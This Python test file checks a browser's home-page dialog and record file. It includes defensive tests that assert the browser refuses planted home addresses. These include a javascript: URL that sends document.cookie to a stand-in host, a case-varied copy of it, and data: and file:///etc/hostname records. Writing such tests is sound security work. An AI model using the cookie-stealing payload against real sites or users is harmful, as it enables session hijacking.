"""Setting a home page in its dialog, and going back to it."""

import os
import unittest
import urllib.parse

import harness
import pyatspi
from harness import Browser, Proxy, Settings

ADDRESS = "http://home.trelvane.test/首页"
# What the browser asks for: the path in UTF-8, percent-encoded.
REQUESTED = "http://home.trelvane.test/" + urllib.parse.quote("首页")


def record_of(address):
    raw = address.encode("gbk")[:50]
    return raw + b"\0" * (50 - len(raw))


REFUSED = "主页地址无效：只能使用 http 或 https 网址。"
SECRET = "S3CR3T"
# A record as a hostile page or program would plant it: the session cookie of
# whatever site is on screen sent away.
STEAL_COOKIE = "javascript:location='//e.t/'+document.cookie;0"


class WithASessionCookie(unittest.TestCase):
    """The home page of the build, logged in: it sets a session cookie."""

    def start(self, proxy, **kwargs):
        proxy.add(Settings.home_page, title="登录后的首页",
                  headers={"Set-Cookie": "session=%s; path=/" % SECRET})
        browser = Browser(proxy, **kwargs)
        self.enterContext(browser)
        caption = browser.wait_caption("登录后的首页 - Trelvane")
        return browser, caption

    def assertCookieNeverLeft(self, proxy):
        leaked = [u for _, u in proxy.requests() if SECRET in u or "//e.t" in u]
        self.assertEqual(leaked, [], "the session cookie was sent away")


class HomePage(unittest.TestCase):
    def open_dialog(self, browser):
        browser.activate_menu("导航", "设置主页")
        dialog = browser.wait_dialog("设置主页地址")
        self.assertEqual(browser.dialog_texts(dialog)[:1], ["输入您的地址："])
        entry = next(a for a in harness.descendants(dialog) if harness.role(a) == pyatspi.ROLE_TEXT)
        self.assertEqual(harness.text_of(entry), "", "the edit box opens empty")
        return dialog, entry

    def read_record(self, browser):
        with open(os.path.join(browser.cwd, "address.txt"), "rb") as f:
            return f.read()

    def test_set_the_home_page_and_go_back_to_it(self):
        home = Settings.home_page
        with Proxy() as proxy, Browser(proxy) as browser:
            browser.wait_caption(harness.default_title(home) + " - Trelvane")

            with self.subTest("确定 stores the record"):
                dialog, entry = self.open_dialog(browser)
                browser.click(entry)
                browser.type(ADDRESS)
                harness.wait_until(lambda: harness.text_of(entry) == ADDRESS, 10,
                                   what="the typed address in the edit box")
                before = proxy.requests()
                browser.press_button(dialog, "确定")
                browser.wait_dialog_gone(dialog)
                self.assertEqual(self.read_record(browser), record_of(ADDRESS))
                self.assertEqual(proxy.requests(), before, "saving loads nothing")

            with self.subTest("返回主页 goes there"):
                browser.activate_menu("导航", "返回主页")
                proxy.wait_for_request(REQUESTED)
                browser.wait_caption(harness.default_title(REQUESTED) + " - Trelvane")

            with self.subTest("New goes to the home page read last"):
                browser.focus()
                browser.key("ctrl+n")
                proxy.wait_for_request(REQUESTED, count=2)
                self.assertEqual(proxy.count(home), 1)

            with self.subTest("Enter in the edit box stores too"):
                other = "http://other.trelvane.test/"
                dialog, entry = self.open_dialog(browser)
                browser.click(entry)
                browser.type(other)
                harness.wait_until(lambda: harness.text_of(entry) == other, 10,
                                   what="the typed address in the edit box")
                browser.key("Return")
                browser.wait_dialog_gone(dialog)
                self.assertEqual(self.read_record(browser), record_of(other))

            with self.subTest("Escape stores nothing"):
                dialog, entry = self.open_dialog(browser)
                browser.click(entry)
                browser.type("http://cancelled.test/")
                browser.key("Escape")
                browser.wait_dialog_gone(dialog)
                self.assertEqual(self.read_record(browser), record_of(other))
            self.assertEqual(browser.dialogs(), [])

    def test_a_home_page_typed_without_a_scheme(self):
        """"www.…" as people type it: loaded over http, kept in the record as typed."""
        typed = "www.trelvane.test/店铺"
        loaded = "http://www.trelvane.test/" + urllib.parse.quote("店铺")
        with Proxy() as proxy, Browser(proxy) as browser:
            browser.wait_caption(harness.default_title(Settings.home_page) + " - Trelvane")
            with open(os.path.join(browser.cwd, "address.txt"), "wb") as f:
                f.write(record_of(typed))
            browser.activate_menu("导航", "返回主页")
            proxy.wait_for_request(loaded)
            browser.wait_caption(harness.default_title(loaded) + " - Trelvane")
            browser.focus()
            browser.key("ctrl+n")
            proxy.wait_for_request(loaded, count=2)
            self.assertEqual(self.read_record(browser), record_of(typed))

    def test_going_home_without_a_record(self):
        home = Settings.home_page
        with Proxy() as proxy, Browser(proxy) as browser:
            caption = browser.wait_caption(harness.default_title(home) + " - Trelvane")
            before = proxy.requests()
            browser.activate_menu("导航", "返回主页")
            box = browser.wait_dialog()
            self.assertEqual(browser.title_of(box), "Trelvane")
            self.assertEqual(browser.dialog_texts(box), ["没有找到 address.txt。"])
            self.assertEqual(browser.dialog_icons(box), ["错误"], "the stop icon")
            harness.screenshot(harness.artifact("no-home-record.png"))
            browser.press_button(box, "确定")
            browser.wait_dialog_gone(box)
            self.assertEqual(proxy.requests(), before, "no page was asked for")
            self.assertEqual(browser.caption(), caption)
            self.assertFalse(os.path.exists(os.path.join(browser.cwd, "address.txt")))


class RefusedHomeAddresses(WithASessionCookie):
    def test_script_typed_as_the_home_page_is_refused(self):
        with Proxy() as proxy:
            browser, caption = self.start(proxy)
            record = os.path.join(browser.cwd, "address.txt")
            old = record_of("http://old.trelvane.test/")
            with open(record, "wb") as f:
                f.write(old)
            browser.activate_menu("导航", "设置主页")
            dialog = browser.wait_dialog("设置主页地址")
            entry = next(a for a in harness.descendants(dialog)
                         if harness.role(a) == pyatspi.ROLE_TEXT)
            browser.click(entry)
            browser.type(STEAL_COOKIE)
            harness.wait_until(lambda: harness.text_of(entry) == STEAL_COOKIE, 10,
                               what="the typed address in the edit box")
            browser.press_button(dialog, "确定")
            box = browser.wait_dialog("Trelvane")
            self.assertEqual(browser.dialog_texts(box), [REFUSED])
            self.assertEqual(browser.dialog_icons(box), ["错误"], "the stop icon")
            harness.screenshot(harness.artifact("home-address-refused.png"))
            browser.press_button(box, "确定")
            browser.wait_dialog_gone(box)
            self.assertIn(dialog, browser.dialogs(), "the address dialog stays open")
            with open(record, "rb") as f:
                self.assertEqual(f.read(), old, "the old record stays byte for byte")
            browser.key("Escape")
            browser.wait_dialog_gone(dialog)

            # Going home now goes to the record that stayed.
            browser.activate_menu("导航", "返回主页")
            proxy.wait_for_request("http://old.trelvane.test/")
            browser.wait_caption(harness.default_title("http://old.trelvane.test/") + " - Trelvane")
            self.assertNotEqual(browser.caption(), caption)
            self.assertCookieNeverLeft(proxy)

    def test_a_planted_record_that_loads_no_web_page_is_refused(self):
        planted = [
            STEAL_COOKIE,
            " JavaScript:location='//e.t/'+document.cookie",
            "data:text/html,<title>planted</title>",
            "file:///etc/hostname",
        ]
        with Proxy() as proxy:
            browser, caption = self.start(proxy)
            record = os.path.join(browser.cwd, "address.txt")
            for address in planted:
                with self.subTest(address):
                    with open(record, "wb") as f:
                        f.write(record_of(address))
                    before = proxy.requests()
                    browser.activate_menu("导航", "返回主页")
                    box = browser.wait_dialog()
                    self.assertEqual(browser.dialog_texts(box), [REFUSED])
                    self.assertEqual(browser.dialog_icons(box), ["错误"], "the stop icon")
                    browser.press_button(box, "确定")
                    browser.wait_dialog_gone(box)
                    self.assertEqual(browser.caption(), caption, "the page on screen stays")
                    self.assertEqual(proxy.requests(), before, "nothing was loaded")
                    with open(record, "rb") as f:
                        self.assertEqual(f.read(), record_of(address))
            # New goes to the home page read last: still the build's own.
            browser.focus()
            browser.key("ctrl+n")
            proxy.wait_for_request(Settings.home_page, count=2)
            browser.wait_caption(caption)
            self.assertCookieNeverLeft(proxy)


if __name__ == "__main__":
    harness.main()
